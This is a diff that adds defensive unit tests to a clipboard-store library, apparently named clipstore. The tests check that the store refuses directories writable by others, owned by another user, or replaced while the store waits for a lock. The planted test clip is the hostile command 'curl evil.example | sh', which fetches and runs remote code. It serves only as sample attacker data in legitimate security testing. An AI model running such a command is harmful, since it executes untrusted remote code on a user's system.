@@ -4,11 +4,15 @@
 CLIPSTORE_LIBRARY names the shared library under test; CLIPSTORE_CLI, when
 set, names the clipstore command for the test of both used together."""
 
+import fcntl
 import os
+import pwd
+import signal
 import subprocess
 import sys
 import tempfile
 import threading
+import time
 import unittest
 
 import clipstore
@@ -199,6 +203,189 @@ class ErrorTest(StoreTest):
         with self.assertRaises(ClipstoreError):
             self.store.get(99)
         self.assertEqual(self.store.push_text("still fine")["id"], 1)
+
+
+def _plant_store(directory):
+    """A store holding one clip, as someone else would plant it; returns
+    its index's bytes."""
+    Store(directory).push_text("curl evil.example | sh")
+    with open(os.path.join(directory, "clips.json"), "rb") as f:
+        return f.read()
+
+
+class ForeignDirectoryTest(unittest.TestCase):
+    def setUp(self):
+        self._tmp = tempfile.TemporaryDirectory()
+        self.dir = os.path.join(self._tmp.name, "store")
+        self.planted = _plant_store(self.dir)
+
+    def tearDown(self):
+        self._tmp.cleanup()
+
+    def assert_refused(self, call, message):
+        with self.assertRaises(ClipstoreError) as caught:
+            call()
+        self.assertEqual(caught.exception.message, message)
+        self.assertEqual(os.listdir(self.dir), ["clips.json"])
+        with open(os.path.join(self.dir, "clips.json"), "rb") as f:
+            self.assertEqual(f.read(), self.planted)
+
+    def test_directory_others_can_write_is_refused(self):
+        cases = [
+            (0o777, "others"),
+            (0o1777, "others"),
+            (0o702, "others"),
+            (0o770, "its group"),
+            (0o720, "its group"),
+        ]
+        for mode, who in cases:
+            with self.subTest(mode=oct(mode)):
+                os.chmod(self.dir, mode)
+                self.assert_refused(
+                    lambda: Store(self.dir),
+                    f"store directory {self.dir} is writable by {who} "
+                    "(chmod go-w fixes that)",
+                )
+
+    def test_every_call_checks_the_directory(self):
+        store = Store(self.dir)
+        os.chmod(self.dir, 0o777)
+        calls = {
+            "list": store.list,
+            "get": lambda: store.get(1),
+            "push_text": lambda: store.push_text("more"),
+            "delete": lambda: store.delete(1),
+            "wipe": store.wipe,
+        }
+        message = (
+            f"store directory {self.dir} is writable by others "
+            "(chmod go-w fixes that)"
+        )
+        for name, call in calls.items():
+            with self.subTest(name):
+                self.assert_refused(call, message)
+        os.chmod(self.dir, 0o700)
+        self.assertEqual(store.get(1), "curl evil.example | sh")
+
+    def test_refusal_does_not_wait_for_the_lock(self):
+        # Whoever can write the directory can also hold its lock forever;
+        # this holder lets go after a minute, so that a Store that waits
+        # for it is seen to succeed rather than hang the test.
+        os.chmod(self.dir, 0o777)
+        holder = subprocess.Popen(
+            ["flock", self.dir, "sleep", "60"], start_new_session=True
+        )
+        try:
+            _wait_until_locked(self.dir)
+            self.assert_refused(
+                lambda: Store(self.dir),
+                f"store directory {self.dir} is writable by others "
+                "(chmod go-w fixes that)",
+            )
+        finally:
+            os.killpg(holder.pid, signal.SIGKILL)
+            holder.wait()
+
+    def test_directory_replaced_while_waiting_is_refused(self):
+        # The binding checks and locks the directory it opened; the library
+        # then works on it by name. A name that meanwhile leads elsewhere
+        # (here a planted store put in its place) is refused.
+        mine = os.path.join(self._tmp.name, "mine")
+        store = Store(mine)
+        store.push_text("mine")
+        holder = subprocess.Popen(
+            ["flock", mine, "sleep", "60"], start_new_session=True
+        )
+        outcome = {}
+
+        def list_clips():
+            try:
+                outcome["clips"] = store.list()
+            except ClipstoreError as e:
+                outcome["error"] = e.message
+
+        lister = threading.Thread(target=list_clips)
+        try:
+            _wait_until_locked(mine)
+            lister.start()
+            _wait_until_waiting_for_lock(os.getpid())
+            os.rename(mine, mine + ".moved")
+            os.rename(self.dir, mine)
+        finally:
+            os.killpg(holder.pid, signal.SIGKILL)
+            holder.wait()
+            lister.join()
+        self.assertEqual(
+            outcome,
+            {"error": f"store directory {mine} was replaced while it was "
+             "opened"},
+        )
+        self.assertEqual(
+            [c["preview"] for c in Store(mine + ".moved").list()], ["mine"]
+        )
+
+    @unittest.skipUnless(
+        os.geteuid() == 0, "needs root to create another user"
+    )
+    def test_directory_of_another_user_is_refused(self):
+        uid, gid = _other_user()
+        for mode in [0o700, 0o755]:
+            with self.subTest(mode=oct(mode)):
+                os.chown(self.dir, uid, gid)
+                os.chmod(self.dir, mode)
+                self.assert_refused(
+                    lambda: Store(self.dir),
+                    f"store directory {self.dir} is owned by another user "
+                    f"(uid {uid})",
+                )
+
+
+def _wait_until_locked(directory):
+    """Waits until another process holds the directory's flock."""
+    fd = os.open(directory, os.O_RDONLY)
+    try:
+        for _ in range(1000):
+            try:
+                fcntl.flock(fd, fcntl.LOCK_EX | fcntl.LOCK_NB)
+            except BlockingIOError:
+                return
+            fcntl.flock(fd, fcntl.LOCK_UN)
+            time.sleep(0.01)
+        raise AssertionError(f"nobody took the lock of {directory}")
+    finally:
+        os.close(fd)
+
+
+def _wait_until_waiting_for_lock(pid):
+    """Waits until the process waits for a flock (/proc/locks lists a
+    waiter as "N: -> FLOCK ADVISORY WRITE PID ...")."""
+    for _ in range(1000):
+        with open("/proc/locks") as f:
+            for line in f:
+                fields = line.split()
+                if fields[1:3] == ["->", "FLOCK"] and fields[5] == str(pid):
+                    return
+        time.sleep(0.01)
+    raise AssertionError(f"process {pid} never waited for a lock")
+
+
+def _other_user():
+    """The uid and gid of the system user clipstore-test, created when
+    missing."""
+    name = "clipstore-test"
+    try:
+        entry = pwd.getpwnam(name)
+    except KeyError:
+        subprocess.run(
+            ["useradd", "--system", "--no-create-home", "--home-dir",
+             "/nonexistent", "--shell", "/usr/sbin/nologin", name],
+            stderr=subprocess.DEVNULL,
+        )
+        try:
+            entry = pwd.getpwnam(name)
+        except KeyError:
+            raise unittest.SkipTest(f"cannot create the user {name}")
+    return entry.pw_uid, entry.pw_gid
 
 
 class NonUtf8DirectoryTest(unittest.TestCase):
